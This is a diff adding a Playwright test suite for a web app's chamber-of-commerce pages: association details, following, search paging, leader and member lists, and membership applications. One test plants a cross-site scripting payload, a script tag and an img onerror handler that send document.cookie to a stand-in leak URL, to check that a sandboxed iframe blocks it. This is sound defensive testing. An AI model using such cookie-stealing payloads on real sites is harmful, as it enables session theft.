@@ -1,0 +1,374 @@
+import type { Page } from '@playwright/test';
+import { expect, pushNamed, seedPrefs, sent, signedIn, test, toast, top, waitForStart } from './fixtures';
+
+/** A signed-in user who has seen the notice about notifications already. */
+const seen = (uid = '1001') => ({ ...signedIn(uid), fristIn: 'true' });
+const entries = (r: { entries: [string, string | null][] }) => r.entries;
+
+async function openHome(page: Page, uid = '1001'): Promise<void> {
+  await seedPrefs(page, seen(uid));
+  await page.goto('/');
+  await waitForStart(page);
+  await expect(page.locator('.qlh-home-cell').first()).toBeVisible();
+}
+
+async function topName(page: Page): Promise<string | null> {
+  return page.evaluate(() => {
+    const nav = (window as unknown as { __qlh: { navigator: { routes: { name?: string }[] } } }).__qlh.navigator;
+    return nav.routes[nav.routes.length - 1].name ?? null;
+  });
+}
+
+async function stackNames(page: Page): Promise<(string | null)[]> {
+  return page.evaluate(() => {
+    const nav = (window as unknown as { __qlh: { navigator: { routes: { name?: string }[] } } }).__qlh.navigator;
+    return nav.routes.map((r) => r.name ?? null);
+  });
+}
+
+const eleven = {
+  id: '11',
+  name: '英国华人商会',
+  logo: '/__pictures/home/logo/11.svg',
+  detail: ['联络在英华商，促进中英经贸往来', '成立于1998年'],
+  follow: '1',
+  into: 1,
+};
+const fourteen = { id: '14', name: '意大利华商总会', logo: '/__pictures/home/logo/14.svg', detail: ['米兰、罗马、佛罗伦萨华商的共同家园'], follow: '0', into: 0 };
+
+test('home → an association: its news, leaders, cards and menu, with the requests it sends', async ({ page, fake }) => {
+  await openHome(page);
+  await page.locator('.qlh-home-cell').first().click();
+  const p = top(page);
+  await expect(p.locator('.chm-heading-title').first()).toHaveText('英国华人商会');
+  await expect(p.locator('.chm-news')).toHaveCount(3);
+  await expect(p.locator('.chm-leader')).toHaveCount(6);
+  await expect(p.locator('.chm-menu-item')).toHaveText(['协会介绍', '协会领袖', '成员名单', '新闻公告', '会员分享']);
+  await expect(p.locator('.chm-card')).toHaveCount(2);
+  await expect(p.locator('.chm-card').first()).toContainText('已关注');
+  await expect(p.locator('.chm-card').nth(1)).toContainText('认证会员');
+  await page.waitForTimeout(300);
+  await page.screenshot({ path: 'test-results/chamber-top.png' });
+  await p.locator('.chm-body, .qlh-body').first().evaluate((el) => el.scrollTo(0, 99999));
+  await page.screenshot({ path: 'test-results/chamber-bottom.png' });
+
+  expect(entries(sent(fake, 'chamber_member_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11'], ['index', '1']]);
+  expect(entries(sent(fake, 'chamber_allnews_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);
+  expect(entries(sent(fake, 'square_account_detail.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);
+
+  await p.locator('.chm-card').nth(1).click();
+  await expect(toast(page, '你已认证为该商协会成员')).toBeVisible();
+  expect(await topName(page)).toBe('/chamber');
+
+  // The follow card and "协会介绍" open the introduction, "新闻公告" the news.
+  await p.locator('.chm-card').first().click();
+  await expect.poll(() => topName(page)).toBe('/chamberDetail');
+  await page.goBack();
+  await expect.poll(() => topName(page)).toBe('/chamber');
+  await p.locator('.chm-news').nth(2).click();
+  await expect.poll(() => topName(page)).toBe('/newsDetail');
+  await page.goBack();
+
+  // Another association: none of the first one's content, and its own membership card.
+  await page.goBack();
+  await page.locator('.qlh-home-cell').nth(3).click();
+  const q = top(page);
+  await expect(q.locator('.chm-heading-title').first()).toHaveText('意大利华商总会');
+  await expect(q.locator('.chm-card').first()).toContainText('去关注');
+  await expect(q.locator('.chm-card').nth(1)).toContainText('申请入会');
+  await expect(q.locator('.chm-news')).toHaveCount(3);
+  await expect(q.locator('.chm-news-title').first()).toHaveText(/^意大利华商总会/);
+  await expect(q.locator('.chm-leader')).toHaveCount(2);
+  await q.locator('.chm-card').nth(1).click();
+  await expect.poll(() => topName(page)).toBe('/chamberAlipation');
+});
+
+test('an incomplete news item is skipped and the items after it still show', async ({ page, fake }) => {
+  const item = (id: string, title: unknown) => ({ id, title, pic: '', compendium: '摘要', time: '2026-04-01 10:00:00', views: '1' });
+  await openHome(page);
+  await expect.poll(() => sent(fake, 'chamber_allnews_list.php').length).toBe(1);
+  const res = [item('1', '第一条'), item('2', null), { id: '3' }, item('4', 7), item('5', '第五条')];
+  fake.script({ endpoint: 'chamber_allnews_list.php', json: { state: 'ok', res } });
+  await pushNamed(page, '/chamber', eleven);
+  await expect(top(page).locator('.chm-news-title')).toHaveText(['第一条', '7', '第五条']);
+});
+
+test('the followed list: unfollow after the dialog, follow again, and a refusal that changes nothing', async ({ page, fake }) => {
+  await openHome(page);
+  await page.locator('.qlh-home-mine-head').click();
+  await page.getByRole('button', { name: '我的关注' }).click();
+  const p = top(page);
+  await expect(p.locator('.chm-like-name')).toHaveText(['英国华人商会', '法国华侨华人会', '伦敦华人互助会']);
+  await expect(p.locator('.chm-chip')).toHaveText(['已关注', '已关注', '已关注']);
+  await expect(p.locator('.chm-like-row').first().locator('.chm-badge')).toBeVisible();
+  await expect(p.locator('.chm-like-row').nth(1).locator('.chm-badge')).toHaveCount(0);
+  await page.screenshot({ path: 'test-results/chamber-followed.png' });
+
+  const chip = p.locator('.chm-chip').first();
+  await chip.click();
+  const dialog = page.getByRole('dialog').filter({ hasText: '您是否要取消对‘英国华人商会’的关注' });
+  await expect(dialog).toBeVisible();
+  await page.screenshot({ path: 'test-results/chamber-unfollow-dialog.png' });
+  await dialog.getByText('取消', { exact: true }).click();
+  await expect(dialog).toHaveCount(0);
+  expect(sent(fake, 'chamber_follow.php')).toHaveLength(0);
+
+  await chip.click();
+  await dialog.getByText('确认', { exact: true }).click();
+  await expect(toast(page, '已取消关注该社团')).toBeVisible();
+  await expect(chip).toHaveText('关注');
+  await expect(chip).toHaveClass(/chm-chip-yellow/);
+  expect(entries(sent(fake, 'chamber_follow.php')[0])).toEqual([['uid', '1001'], ['cid', '11'], ['state', '0']]);
+
+  // A refusal: the chip stays and a toast says it failed.
+  fake.script({ endpoint: 'chamber_follow.php', json: { state: 'no', msg: '操作频繁' } });
+  await chip.click();
+  await expect(toast(page, '操作失败，请稍后重试')).toBeVisible();
+  await expect(chip).toHaveText('关注');
+  expect(entries(sent(fake, 'chamber_follow.php')[1])).toEqual([['uid', '1001'], ['cid', '11'], ['state', '1']]);
+
+  // Follow again, at once and without a dialog.
+  await chip.click();
+  await expect(toast(page, '已关注该社团')).toBeVisible();
+  await expect(chip).toHaveText('已关注');
+  expect(sent(fake, 'chamber_follow.php')).toHaveLength(3);
+
+  // The row opens its association with the row's record.
+  await p.locator('.chm-like-name').nth(1).click();
+  await expect(top(page).locator('.chm-heading-title').first()).toHaveText('法国华侨华人会');
+});
+
+test('the list searches "华人", pages on scroll one request at a time, and a new word starts from the first page', async ({ page, fake }) => {
+  await openHome(page);
+  await page.locator('.qlh-home-search input').fill(' 华人 ');
+  await page.getByLabel('搜索').click();
+  const p = top(page);
+  await expect(p.locator('.chm-search input')).toHaveValue('华人');
+  await expect(p.locator('.chm-cell')).toHaveCount(15);
+  expect(entries(sent(fake, 'chamber_list.php').at(-1)!)).toEqual([['search', '华人'], ['uid', '1001'], ['index', '1']]);
+  await page.screenshot({ path: 'test-results/chamber-list.png' });
+
+  // The further page travels slowly; scrolling on meanwhile asks nothing more.
+  fake.script({ endpoint: 'chamber_list.php', delayMs: 800 });
+  const scroller = p.locator('.chm-list-scroll');
+  for (let i = 0; i < 4; i++) {
+    await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
+    await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight - el.clientHeight - 40));
+  }
+  await expect(p.locator('.chm-cell')).toHaveCount(20);
+  const pages = () => sent(fake, 'chamber_list.php').filter((r) => r.params.pn !== undefined);
+  expect(pages().map(entries)).toEqual([[['pn', '0'], ['uid', '1001'], ['search', '华人']]]);
+  await expect(p.locator('.chm-cell-name').last()).toHaveText('希腊华人华侨联合总会');
+
+  // Past the end: "res" absent, nothing appended and the offset kept.
+  await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
+  await expect.poll(() => pages().length).toBe(2);
+  expect(pages()[1].params.pn).toBe('15');
+  await scroller.evaluate((el) => el.scrollTo(0, 0));
+  await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
+  await expect.poll(() => pages().length).toBe(3);
+  expect(pages()[2].params.pn).toBe('15');
+  await expect(p.locator('.chm-cell')).toHaveCount(20);
+
+  // A new word: its first page replaces the list and its further pages start at 0 again.
+  await p.locator('.chm-search input').fill('商会');
+  await p.getByLabel('搜索').click();
+  await expect(p.locator('.chm-cell')).toHaveCount(4);
+  await expect(p.locator('.chm-cell-name').first()).toHaveText('英国华人商会');
+  await p.locator('.chm-cell').nth(1).click();
+  await expect(top(page).locator('.chm-heading-title').first()).toHaveText('德国中国商会');
+});
+
+test('the detail tabs: news, leaders, members and the introduction in a frame sized to it that its scripts cannot leave', async ({ page, fake }) => {
+  await openHome(page);
+  await page.evaluate(() => (document.cookie = 'qlh_session=s3cret; path=/'));
+  const leak = `${fake.url}__leak`;
+  const hostile =
+    `<div style="height:800px">协会简介</div>` +
+    `<script>parent.__qlhPwned = 1; new Image().src = '${leak}?c=' + encodeURIComponent(document.cookie);</script>` +
+    `<img src="x" onerror="parent.__qlhPwned = 2; fetch('${leak}?e=' + document.cookie)">` +
+    `<a href="${leak}?link" id="lnk">链接</a>`;
+  const sections = { state: 'ok', res: [{ title: '协会简介', content: hostile }, { title: '协会章程', content: '<p>第一章</p>' }, { title: '组织架构', content: '<p>会长</p>' }, { title: '入会须知', content: '<p>须知</p>' }] };
+  fake.script({ endpoint: 'chamber_association_list.php', json: sections });
+  await pushNamed(page, '/chamberDetail', { ...eleven, tabbar: 4 });
+  const p = top(page);
+  const frame = p.locator('iframe.qlh-html-frame');
+  await expect(frame).toBeVisible();
+  await expect(p.locator('.chm-tab')).toHaveText(['新闻公告', '协会领袖', '成员名单', '协会简介', '协会章程', '组织架构', '入会须知']);
+  await expect(p.locator('.chm-tab-on')).toHaveText('协会简介');
+  await expect.poll(async () => (await frame.boundingBox())?.height ?? 0).toBeGreaterThan(800);
+  const inner = page.frames().find((f) => f.url().startsWith('about:srcdoc'))!;
+  const scrollHeight = await inner.evaluate(() => document.body.scrollHeight);
+  expect((await frame.boundingBox())!.height).toBeCloseTo(scrollHeight + 30, 0);
+  await expect(frame).toHaveAttribute('sandbox', 'allow-scripts');
+  await page.screenshot({ path: 'test-results/chamber-detail-intro.png' });
+  await inner.locator('#lnk').click();
+  await page.waitForTimeout(300);
+  expect(await page.evaluate(() => (window as unknown as { __qlhPwned?: number }).__qlhPwned)).toBeUndefined();
+  expect(fake.requests().filter((r) => r.path.includes('__leak'))).toHaveLength(0);
+  expect(await topName(page)).toBe('/chamberDetail');
+  await p.locator('.chm-detail-scroll').evaluate((el) => el.scrollTo(0, 0));
+
+  // Follow chip: the record of this association, a tap sends state 0 and asks for the record again.
+  const chip = p.locator('.chm-chip');
+  await expect(chip).toHaveText('已关注');
+  const before = sent(fake, 'chamber_list.php').filter((r) => r.params.id === '11').length;
+  await chip.click();
+  await expect(chip).toHaveText('关注');
+  expect(entries(sent(fake, 'chamber_follow.php')[0])).toEqual([['uid', '1001'], ['cid', '11'], ['state', '0']]);
+  expect(sent(fake, 'chamber_list.php').filter((r) => r.params.id === '11').length).toBe(before + 1);
+
+  await p.locator('.chm-tab', { hasText: '新闻公告' }).click();
+  await expect(p.locator('.chm-dnews')).toHaveCount(3);
+  await expect(p.locator('.chm-dnews-meta').first()).toContainText('2026-04-28');
+  await expect(p.locator('.chm-dnews-meta').first()).not.toContainText('10:15');
+  await page.screenshot({ path: 'test-results/chamber-detail-news.png' });
+  await p.locator('.chm-tab', { hasText: '协会章程' }).click();
+  await expect(p.locator('.chm-tab-on')).toHaveText('协会章程');
+  await expect(frame).toBeVisible();
+  await p.locator('.chm-tab', { hasText: '成员名单' }).click();
+  await expect.poll(() => topName(page)).toBe('/chamberUserList');
+  await page.goBack();
+  await expect(p.locator('.chm-tab-on')).toHaveText('协会章程');
+
+  // Opened on the leaders and the members tabs.
+  await page.goBack();
+  await pushNamed(page, '/chamberDetail', { ...fourteen, tabbar: 2 });
+  const q = top(page);
+  await expect(q.locator('.chm-leader')).toHaveCount(2);
+  // Another association never shows the first one's follow state.
+  await expect(q.locator('.chm-chip')).toHaveText('关注');
+  await expect(q.locator('.chm-chip')).toHaveClass(/chm-chip-yellow/);
+  await expect(q.locator('.chm-tabs')).toHaveCount(0);
+  await expect(page.locator('.chm-joinbar')).toBeVisible();
+  await page.screenshot({ path: 'test-results/chamber-detail-leaders.png' });
+  await q.locator('.chm-leader').first().click();
+  await expect.poll(() => topName(page)).toBe('/chamberLeaderInfo');
+  await page.goBack();
+  await page.goBack();
+  await pushNamed(page, '/chamberDetail', { ...fourteen, tabbar: 3 });
+  await expect(top(page).locator('.chm-panel-empty')).toBeVisible();
+  await top(page).locator('.chm-joinbar').click();
+  await expect.poll(() => topName(page)).toBe('/chamberAlipation');
+});
+
+test('a leader page shows the association in its bar and the description in a frame', async ({ page, fake }) => {
+  await openHome(page);
+  await pushNamed(page, '/chamber', eleven);
+  await top(page).locator('.chm-leader').nth(1).click();
+  const p = top(page);
+  await expect(p.locator('.chm-leader-title')).toHaveText('英国华人商会');
+  await expect(p.locator('.chm-head-name')).toHaveText(await p.locator('.chm-head-name').innerText());
+  await expect(p.locator('.chm-head-intro')).toHaveText(/^常务副会长/);
+  const frame = p.locator('iframe.qlh-html-frame');
+  await expect(frame).toBeVisible();
+  await expect.poll(async () => (await frame.boundingBox())?.height ?? 0).toBeGreaterThan(60);
+  const inner = page.frames().find((f) => f.url().startsWith('about:srcdoc'))!;
+  await expect(inner.locator('body')).toContainText('常务副会长，长期致力于侨社服务。');
+  expect(entries(sent(fake, 'chamber_member_list.php').at(-1)!)).toEqual([['uid', '1001'], ['id', '701']]);
+  await page.screenshot({ path: 'test-results/chamber-leader.png' });
+});
+
+test('the leaders list and the roster, with the join bar only for a user who may apply', async ({ page, fake }) => {
+  await openHome(page);
+  await pushNamed(page, '/chamber', eleven);
+  await top(page).locator('.chm-menu-item', { hasText: '协会领袖' }).click();
+  let p = top(page);
+  await expect(p.locator('.qlh-appbar')).toContainText('英国华人商会协会领袖');
+  await expect(p.locator('.chm-tile')).toHaveCount(6);
+  await expect.poll(() => sent(fake, 'square_account_detail.php').length).toBeGreaterThan(1);
+  await expect(p.locator('.chm-joinbar')).toHaveCount(0);
+  expect(entries(sent(fake, 'chamber_member_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);
+  await page.screenshot({ path: 'test-results/chamber-leaders.png' });
+  await page.goBack();
+
+  await top(page).locator('.chm-menu-item', { hasText: '成员名单' }).click();
+  p = top(page);
+  await expect(p.locator('.qlh-appbar')).toContainText('英国华人商会名册');
+  await expect(p.locator('.chm-pos-head')).toHaveText(['会长', '副会长', '秘书长', '理事', '会员']);
+  await p.locator('.chm-pos-head').nth(1).click();
+  await expect(p.locator('.chm-pos-list li')).toHaveCount(3);
+  expect(entries(sent(fake, 'chamber_position_list.php').at(-1)!)).toEqual([['uid', '1001'], ['cid', '11']]);
+  await page.screenshot({ path: 'test-results/chamber-roster.png' });
+  await page.goBack();
+  await page.goBack();
+
+  // Not a member: the bar shows on both, and leads to the application with the record.
+  await pushNamed(page, '/chamberUserList', fourteen);
+  await expect(top(page).locator('.chm-joinbar')).toBeVisible();
+  await page.goBack();
+  await pushNamed(page, '/chamberLeaderList', fourteen);
+  await expect(top(page).locator('.chm-tile')).toHaveCount(2);
+  await top(page).locator('.chm-joinbar').click();
+  await expect.poll(() => topName(page)).toBe('/chamberAlipation');
+});
+
+test('the membership application is checked, sent once with every field, and lands on the association page', async ({ page, fake }) => {
+  await openHome(page);
+  await page.locator('.qlh-home-cell').nth(3).click();
+  await top(page).locator('.chm-card', { hasText: '申请入会' }).click();
+  const p = top(page);
+  await expect(p.locator('.qlh-appbar')).toContainText('入会申请');
+  const submit = p.locator('.chm-submitbar');
+  const field = (label: string) => p.locator('.chm-field', { hasText: label }).locator('input');
+
+  await submit.click();
+  await expect(toast(page, '名字不能为空')).toBeVisible();
+  await field('名字').fill('王小明');
+  await field('手机').fill('123456');
+  await submit.click();
+  await expect(toast(page, '请填写正确的联系方式')).toBeVisible();
+  expect(sent(fake, 'chamber_application.php')).toHaveLength(0);
+
+  await field('手机').fill('');
+  await field('手机').evaluate((el: HTMLInputElement) => {
+    el.focus();
+  });
+  await page.keyboard.insertText('+44 7700 900123 4567');
+  await expect(field('手机')).toHaveValue('+44 7700 900123 ');
+  await field('邮箱').fill('ming@example.com');
+  await field('地址').fill('伦敦 Camden');
+  await p.getByText('女', { exact: true }).click();
+  await page.screenshot({ path: 'test-results/chamber-apply.png' });
+
+  fake.script({ endpoint: 'chamber_application.php', delayMs: 1000 });
+  await submit.evaluate((el: HTMLElement) => {
+    el.click();
+    el.click();
+    el.click();
+  });
+  await expect(toast(page, '您的申请已提交')).toBeVisible();
+  expect(sent(fake, 'chamber_application.php')).toHaveLength(1);
+  expect(entries(sent(fake, 'chamber_application.php')[0])).toEqual([
+    ['uid', '1001'],
+    ['cid', '14'],
+    ['name_cn', '王小明'],
+    ['name_en', ''],
+    ['sex', '2'],
+    ['tel', '+44 7700 900123 '],
+    ['email', 'ming@example.com'],
+    ['birthday', ''],
+    ['address', '伦敦 Camden'],
+  ]);
+  // Replaced by the association page; the one that opened the form stays under it.
+  await expect.poll(() => stackNames(page)).toEqual(['/', '/chamber', '/chamber']);
+  await expect(top(page).locator('.chm-heading-title').first()).toHaveText('意大利华商总会');
+  // Under review now: neither the application card nor the certified one.
+  await expect.poll(() => sent(fake, 'square_account_detail.php').length).toBe(2);
+  await expect(top(page).locator('.chm-card')).toHaveCount(1);
+});
+
+test('an application for a certified member is refused and the form stays as filled', async ({ page, fake }) => {
+  await openHome(page);
+  await pushNamed(page, '/chamberAlipation', eleven);
+  const p = top(page);
+  const field = (label: string) => p.locator('.chm-field', { hasText: label }).locator('input');
+  await field('名字').fill('张三');
+  await field('手机').fill('13800000000');
+  await p.locator('.chm-submitbar').click();
+  await expect.poll(() => sent(fake, 'chamber_application.php').length).toBe(1);
+  await expect(p.locator('.chm-submitbar')).toBeEnabled();
+  await expect(toast(page, '您的申请已提交')).toHaveCount(0);
+  expect(await topName(page)).toBe('/chamberAlipation');
+  await expect(field('名字')).toHaveValue('张三');
+});
